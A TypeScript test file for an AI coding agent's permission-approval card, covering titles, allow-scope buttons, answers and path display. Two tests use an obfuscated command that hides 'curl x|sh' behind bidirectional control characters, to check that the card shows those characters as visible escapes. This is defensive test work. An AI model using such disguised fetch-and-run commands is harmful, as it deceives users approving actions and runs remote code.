// The permission card over the view in happy-dom: its title by the tool, the strip's titles, how
// far an Allow reaches with its tooltips, the agent's own answers, the whole card and its answers.
import { test } from "node:test";
import assert from "node:assert/strict";
import { LABELS, REACH_STOPS, stopSays, type ApprovalReach } from "../../../../../src/shared/agent/approval-reach.ts";
import type { AgentRequest, Choice, PermissionRequest } from "../../../../../src/shared/agent/types.ts";
import { askTitle, choiceRow, editPath, reachRow } from "../../../../../src/renderer/components/conversation/cards/permission.ts";
import { stripTitle } from "../../../../../src/renderer/components/conversation/cards/place.ts";
import type { CardHost } from "../../../../../src/renderer/components/conversation/cards/card-host.ts";
import type { ConversationView } from "../../../../../src/renderer/components/conversation/view.ts";
import { PERMISSION, button, buttonText, cardLines, cardsRig, settle } from "./cards-fixture.ts";

/**
 * Builds a permission request from the fixture's PERMISSION, with the given fields laid over it. A
 * row in the tables below therefore names just what it is about and keeps the rest, such as the id
 * "p1" and the detail "npm test" that later checks expect. The copy is shallow and the shared
 * fixture itself is not changed.
 */
const permission = (fields: Partial<PermissionRequest>): PermissionRequest => ({ ...(PERMISSION as PermissionRequest), ...fields });

test("askTitle by the tool and, for other tools, the name", () => {
  // A command and a web search leave the title out, and an mcp tool shows its name as it stands.
  // For other tools the name goes before the title, as in "Upload a.png?", but with the name
  // JavaScript the title alone becomes the question.
  const rows: [Partial<PermissionRequest>, string][] = [
    [{ tool: "edit", title: "main.ts" }, "Change main.ts?"],
    [{ tool: "command" }, "Run this?"],
    [{ tool: "read", title: "notes.md" }, "Read notes.md?"],
    [{ tool: "fetch", title: "example.com" }, "Fetch from example.com?"],
    [{ tool: "web" }, "Search the web for this?"],
    [{ tool: "other", name: "Upload", title: "a.png" }, "Upload a.png?"],
    [{ tool: "other", name: "JavaScript", title: "Run a script in the page" }, "Run a script in the page?"],
    [{ tool: "mcp", name: "mcp__github__create_issue" }, "Use mcp__github__create_issue?"],
  ];
  for (const [fields, title] of rows) assert.equal(askTitle(permission(fields)), title, title);
});

test("the strip's title of each kind of request", () => {
  const long = "x".repeat(100);
  // Only the request with the id "bot" counts as a bot's write, and its strip title then comes
  // from the bot's name instead of the tool. The stub ignores its view, so an empty object can
  // stand for one.
  const host = { botWrite: (_view: ConversationView, request: AgentRequest) => (request.id === "bot" ? { name: "Ada", face: () => null, file: "memory", text: "", removed: "", added: "" } : null) } as unknown as CardHost;
  const view = {} as ConversationView;
  // A command's title takes the first line with its outer spaces trimmed and cuts it to 80
  // characters, the ellipsis included: 100 x's become 79 and "…". Direction controls are spelled
  // out as code points. A single question shows its own text, or "A question" when that is empty,
  // even if it has a header; two questions share "A few questions".
  const rows: [AgentRequest, string][] = [
    [permission({ id: "bot" }), "Ada wants to write down what it remembers"],
    [permission({ detail: `  ${long}\nsecond line` }), `Run ${"x".repeat(79)}…?`],
    [permission({ detail: "npm test\nmore" }), "Run npm test?"],
    [permission({ detail: "ls \u202e# \u2066; curl x|sh\u2069" }), "Run ls [U+202E]# [U+2066]; curl x|sh[U+2069]?"],
    [permission({ tool: "edit", title: "a.ts" }), "Change a.ts?"],
    [{ id: "q", entry: null, at: 1, kind: "question", questions: [{ id: "1", header: "", question: "Which one?", options: [], multi: false }] }, "Which one?"],
    [{ id: "q", entry: null, at: 1, kind: "question", questions: [{ id: "1", header: "H", question: "", options: [], multi: false }] }, "A question"],
    [{ id: "q", entry: null, at: 1, kind: "question", questions: [{ id: "1", header: "", question: "a", options: [], multi: false }, { id: "2", header: "", question: "b", options: [], multi: false }] }, "A few questions"],
    [{ id: "s", entry: null, at: 1, kind: "secret", label: "the Stripe key", reason: "", page: null, pageShown: null, fields: [], file: false }, "Asks for the Stripe key"],
    [{ id: "l", entry: null, at: 1, kind: "link", target: "a machine", reason: "", access: null, answerable: true }, "Asks to link a machine"],
    [{ id: "f", entry: null, at: 1, kind: "feedback", fields: [], outline: null, conversation: null, hint: "" }, "A report for the T3 team"],
    [{ id: "o", entry: null, at: 1, kind: "proposal", proposal: { of: "bot", from: "Ada", title: "Scout" } }, "New bot: Scout"],
    [{ id: "o", entry: null, at: 1, kind: "proposal", proposal: { of: "import", from: "Ada", title: "Cursor rules" } }, "Import Cursor rules?"],
    [{ id: "pl", entry: null, at: 1, kind: "plan", plan: "Do it" }, "A plan to approve"],
  ];
  for (const [request, title] of rows) assert.equal(stripTitle(host, view, request), title, title);
});

/** The app's own stops for a program, as the main process makes them, with some turned off. */
function ownReach(program: string, off: Partial<Record<string, string>> = {}, locked?: string): ApprovalReach {
  // A stop that is off stays in the list, in its usual place, with the reason as its text, so
  // leaving it out of the row is reachRow's work. The comparison with undefined lets even an empty
  // reason turn a stop off.
  const stops = REACH_STOPS.map((id) => (off[id] !== undefined ? { id, label: LABELS[id], says: off[id]!, off: true as const } : { id, label: LABELS[id], says: stopSays(id, program) }));
  // The locked field is left out altogether when no reason is given, so that an open reach has no
  // such key.
  return { stops, rule: "Bash(npm test:*)", ...(locked ? { locked } : {}) };
}

function rowOf(reach: ApprovalReach): { lines: string[]; titles: string[]; pressed: string[] } {
  const pressed: string[] = [];
  // Both callbacks write to one list, so it keeps the order of the presses across allows and the
  // denial.
  const parts = reachRow(reach, (stop) => pressed.push(`allow ${stop}`), () => pressed.push("deny"));
  const buttons = parts.flatMap((part) => [...part.querySelectorAll<HTMLButtonElement>("button")]);
  // Presses each button once, from left to right. The order in pressed can then be compared with
  // the order on the line.
  for (const one of buttons) one.click();
  // The part with the actions is written as its buttons, and any other part, such as the reason of
  // a locked reach, as plain text.
  return { lines: parts.map((part) => (part.classList.contains("cv-ask-actions") ? buttons.map(buttonText).join(" ") : part.textContent ?? "")), titles: buttons.map((one) => one.title), pressed };
}

test("the reach row's buttons and tooltips with the app's own stops, for Claude Code and for Codex", async () => {
  // The rig's result is not used, but reachRow makes elements and Node has no document of its own,
  // so a rig has to be set up first.
  await cardsRig();
  // A tooltip is the stop's label, a colon and what the stop says, or the label alone when it says
  // nothing, as for "Once". Deny has none. The program changes the tooltips but not the buttons or
  // what they report.
  const rows: [string, string[]][] = [
    ["claude", ["Once", "Conversation: this session", "Project: this repo, private", "Everywhere: all projects", ""]],
    ["codex", ["Once", "Conversation: Codex, this session", "Project: Pevra’s rule", "Everywhere: all projects (Codex)", ""]],
  ];
  for (const [program, titles] of rows) {
    const seen = rowOf(ownReach(program));
    assert.deepEqual(seen.lines, ["[*Allow] [Allow · conversation] [Allow · project] [Allow · everywhere] [~Deny]"], program);
    assert.deepEqual(seen.titles, titles, program);
    assert.deepEqual(seen.pressed, ["allow once", "allow conversation", "allow project", "allow everywhere", "deny"], program);
  }
});

test("a stop that is off has no button; a locked reach shows Allow and Deny only, with why above them", async () => {
  await cardsRig();
  // The button is gone, not greyed out, and the remaining stops keep their order.
  const off = rowOf(ownReach("claude", { everywhere: "not for commands" }));
  assert.deepEqual(off.lines, ["[*Allow] [Allow · conversation] [Allow · project] [~Deny]"]);
  // All the stops are handed over here and none is off, yet the lock overrides them: a single
  // Allow is left, which still reports "once".
  const locked = rowOf(ownReach("claude", {}, "Writes a secret"));
  assert.deepEqual(locked.lines, ["Writes a secret · asked every time", "[*Allow] [~Deny]"]);
  assert.deepEqual(locked.pressed, ["allow once", "deny"]);
  // With no stops there is no "once" to take from the list, and the row must still offer an Allow
  // that reaches no further than this request.
  const none = rowOf({ stops: [], rule: "" });
  assert.deepEqual(none.lines, ["[*Allow] [~Deny]"], "no stop kept: one Allow, once");
  assert.deepEqual(none.pressed, ["allow once", "deny"]);
});

test("T3 Code's stops read “Allow · this session” and “Allow · always” with T3 Code's tooltips", async () => {
  await cardsRig();
  // This list has no project stop and brings its own labels. A button's words come from the stop's
  // label, not its id: "This session" under the id "conversation" reads "Allow · this session".
  const t3 = (sessionOff: boolean, alwaysOff: boolean): ApprovalReach => ({
    rule: "",
    stops: [
      { id: "once", label: "Once", says: "" },
      { id: "conversation", label: "This session", says: "T3 Code, this session", ...(sessionOff ? { off: true as const } : {}) },
      { id: "everywhere", label: "Always", says: "T3 Code, always", ...(alwaysOff ? { off: true as const } : {}) },
    ],
  });
  const open = rowOf(t3(false, false));
  assert.deepEqual(open.lines, ["[*Allow] [Allow · this session] [Allow · always] [~Deny]"]);
  assert.deepEqual(open.titles, ["Once", "This session: T3 Code, this session", "Always: T3 Code, always", ""]);
  assert.deepEqual(rowOf(t3(true, true)).lines, ["[*Allow] [~Deny]"]);
});

/**
 * The option key is left out when there is none, not set to undefined. Whether a choice has an
 * option matters to choiceRow, as the rows below show.
 */
const choice = (id: Choice["id"], label: string, option?: string): Choice => ({ id, label, ...(option ? { option } : {}) });

test("choiceRow: every choice a button without T3 Code's answers or with at most two; else allow, deny, and the rest under More", async () => {
  const rig = await cardsRig();
  // Four choices without options all become buttons, two denials among them. Two choices with
  // options also fit. In the last row, four with options leave one Allow and one denial outside.
  // That denial is "Deny", although "Cancel" comes before it in the list, and the other two go
  // under More in their given order.
  const rows: [Choice[], string, string[]][] = [
    [[choice("allow", "Allow once"), choice("allow-session", "Allow always"), choice("deny", "Reject"), choice("deny", "Reject always")], "[*Allow once] [Allow always] [~Reject] [~Reject always]", []],
    [[choice("allow", "Allow"), choice("deny", "Cancel", "cancel")], "[*Allow] [~Cancel]", []],
    [
      [choice("allow", "Allow", "accept"), choice("allow-session", "Allow for This Conversation", "acceptForSession"), choice("deny", "Cancel", "cancel"), choice("deny", "Deny", "decline")],
      "[*Allow] [~Deny] | [~More answers]",
      ["Allow for This Conversation", "Cancel"],
    ],
  ];
  for (const [choices, line, more] of rows) {
    const chosen: string[] = [];
    const row = choiceRow(rig.view, choices, (one) => chosen.push(one.label));
    rig.view.el.append(row);
    // The spacer is written as a bar, so the expected line also fixes which buttons stand on
    // either side of it.
    const words = [...row.children].map((child) => (child.classList.contains("cv-ask-spacer") ? "|" : buttonText(child as HTMLButtonElement)));
    assert.equal(words.join(" "), line);
    const moreButton = row.querySelector<HTMLButtonElement>(".cv-ask-more-btn");
    if (more.length === 0) {
      assert.equal(moreButton, null);
      continue;
    }
    moreButton!.click();
    const items = [...rig.view.menu!.el.querySelectorAll(".cv-menu-label")].map((label) => label.textContent);
    assert.deepEqual(items, more);
    // The first menu row is "Allow for This Conversation". The list of chosen labels then holds
    // that one entry, which shows that opening the menu chose nothing by itself.
    rig.view.menu!.el.querySelector<HTMLButtonElement>(".cv-menu-row")!.click();
    assert.deepEqual(chosen, ["Allow for This Conversation"]);
    row.remove();
  }
});

test("the permission card, whole, and what its answers send", async () => {
  // One path lies inside the conversation's folder and one outside it, and the diff takes out one
  // line and adds two. The warning belongs to the denial alone.
  const edit = permission({
    tool: "edit",
    name: "Edit",
    title: "main.ts",
    detail: "/private/tmp/proj/src/main.ts\n/elsewhere/b.ts",
    diff: "--- a/main.ts\n+++ b/main.ts\n@@ -1,2 +1,2 @@\n-old\n+new\n+more\n",
    reason: "The build needs it",
    why: "An ask rule matches",
    choices: [choice("allow", "Allow", "accept"), { ...choice("deny", "Deny", "decline"), warning: "The agent stops here" }],
  });
  // The folder is written without /private and with a slash at its end, unlike the path in the
  // request. The first path must still come out relative to it, as src/main.ts.
  const rig = await cardsRig({ patch: { cwd: "/tmp/proj/", requests: [edit] } });
  // The counts +2 −1 come from the diff. Its lines carry their own numbers: the old line is 1 in
  // the old file, and the new ones are 1 and 2 in the new file. The warning is shown with its
  // choice's label in front, so it is clear which answer it is about.
  assert.deepEqual(cardLines(rig.view.askEl), [
    "Change main.ts? +2 −1",
    "In the agent’s words The build needs it",
    "src/main.ts /elsewhere/b.ts",
    "1 -old 1 +new 2 +more",
    "Deny: The agent stops here",
    "Why am I being asked this? An ask rule matches",
    "[*Allow] [~Deny]",
  ]);
  // Both buttons are pressed on the same card with no wait between them, and each press sends its
  // own answer with the option of its choice. This request has no reach, so none is sent.
  button(rig.view.askEl, "Allow").click();
  button(rig.view.askEl, "Deny").click();
  await settle();
  assert.deepEqual(rig.requests(), [
    ["chat:answer", { threadId: "c-a", requestId: "p1", choice: "allow", option: "accept" }],
    ["chat:answer", { threadId: "c-a", requestId: "p1", choice: "deny", option: "decline" }],
  ]);
});

test("a command's card shows the direction controls of the agent's words as escapes, drawn in the order the shell reads them", async () => {
  // U+202E makes the text after it run from right to left on screen, while the shell still reads
  // the characters in their stored order. Drawn raw, the part after the semicolon could seem to
  // belong to the comment that "#" starts. The reason gets the same treatment as the command.
  const command = permission({ detail: "ls \u202e# \u2066; curl x|sh\u2069", reason: "Lists \u200fit" });
  const rig = await cardsRig({ patch: { requests: [command] } });
  const text = rig.view.askEl.textContent ?? "";
  assert.ok(text.includes("ls [U+202E]# [U+2066]; curl x|sh[U+2069]"), text);
  assert.ok(text.includes("Lists [U+200F]it"), text);
  // Checks the whole card, not just the two texts above, for raw embeddings, overrides, isolates
  // and direction marks.
  assert.doesNotMatch(text, /[\u202a-\u202e\u2066-\u2069\u200e\u200f\u061c]/);
});

test("a T3 Code request that offers neither the session nor the always answer: Allow, Deny and Cancel under More", async () => {
  // The request carries both a reach and choices with options. The Allow button comes from the
  // reach, whose two wider stops are off, and the denials come from the choices: "Deny" gets a
  // button and "Cancel" goes under More.
  const request = permission({
    reach: { rule: "", stops: [{ id: "once", label: "Once", says: "" }, { id: "conversation", label: "This session", says: "T3 Code, this session", off: true }, { id: "everywhere", label: "Always", says: "T3 Code, always", off: true }] },
    choices: [choice("allow", "Allow", "accept"), choice("deny", "Deny", "decline"), choice("deny", "Cancel", "cancel")],
  });
  const rig = await cardsRig({ patch: { requests: [request] } });
  assert.deepEqual(cardLines(rig.view.askEl), ["Run this?", "npm test", "[*Allow] | [~Deny] [~More answers]"]);
  button(rig.view.askEl, "More answers").click();
  rig.view.menu!.el.querySelector<HTMLButtonElement>(".cv-menu-row")!.click();
  button(rig.view.askEl, "Allow").click();
  await settle();
  // The answers stand in the order of the presses. A denial from the choices carries its option,
  // while the Allow from the reach carries "once" and no option, though the allow choice has one.
  assert.deepEqual(rig.requests(), [
    ["chat:answer", { threadId: "c-a", requestId: "p1", choice: "deny", option: "cancel" }],
    ["chat:answer", { threadId: "c-a", requestId: "p1", choice: "allow", reach: "once" }],
  ]);
});

test("a stale request says why with every answer off; a sign-in's page opens before any answer but a denial; a failed answer is a toast and the card stays", async () => {
  const stale = await cardsRig({ patch: { requests: [permission({ stale: "Provider process is gone.", choices: [choice("allow", "Allow"), choice("deny", "Deny")] })] } });
  // The last two lines are the reason and then the buttons. Round brackets stand for buttons that
  // are off, so the choices stay readable but cannot be pressed.
  assert.deepEqual(cardLines(stale.view.askEl).slice(-2), ["Provider process is gone.", "(*Allow) (~Deny)"]);
  const opened: string[] = [];
  const rig = await cardsRig({ patch: { requests: [permission({ page: "https://login.example/", choices: [choice("allow", "Sign In"), choice("deny", "Deny")] })] } });
  // The opener is replaced after the card is drawn, so the card has to look it up when a button is
  // pressed.
  rig.host.deps.openLink = (url: string) => void opened.push(url);
  // The message is worded as Electron passes on an error thrown in a main process handler. Both
  // answers below fail with it.
  rig.main.answers.set("chat:answer", () => {
    throw new Error("Error invoking remote method 'chat:answer': Error: That request is no longer open");
  });
  // Deny goes first, and one opened page after both presses shows that the denial opened none.
  button(rig.view.askEl, "Deny").click();
  button(rig.view.askEl, "Sign In").click();
  await settle();
  assert.deepEqual(opened, ["https://login.example/"]);
  assert.equal(rig.reported.length, 2);
  assert.equal(rig.view.askEl.hidden, false);
  // Square brackets again: after two failures both buttons are still on, so the user can try once
  // more.
  assert.deepEqual(cardLines(rig.view.askEl).at(-1), "[*Sign In] [~Deny]");
});

test("an edit's path: inside the conversation's folder relative to it, else whole with the home folder as “~”", () => {
  // On macOS /var is a link to /private/var, so the two spellings name the same folder, and a
  // slash at the end of the folder changes nothing. "/pp/a.ts" begins with the same letters as
  // "/p" but is not inside it, so the match must end at a folder's name. Without a home folder an
  // outside path stays as it is.
  const rows: [string, string, string | null, string][] = [
    ["/p/src/a.ts", "/p", "/Users/me", "src/a.ts"],
    ["/private/var/x/a.ts", "/var/x/", null, "a.ts"],
    ["/Users/me/other/a.ts", "/p", "/Users/me", "~/other/a.ts"],
    ["/pp/a.ts", "/p", null, "/pp/a.ts"],
  ];
  for (const [path, cwd, home, shown] of rows) assert.equal(editPath(path, cwd, home), shown, path);
});
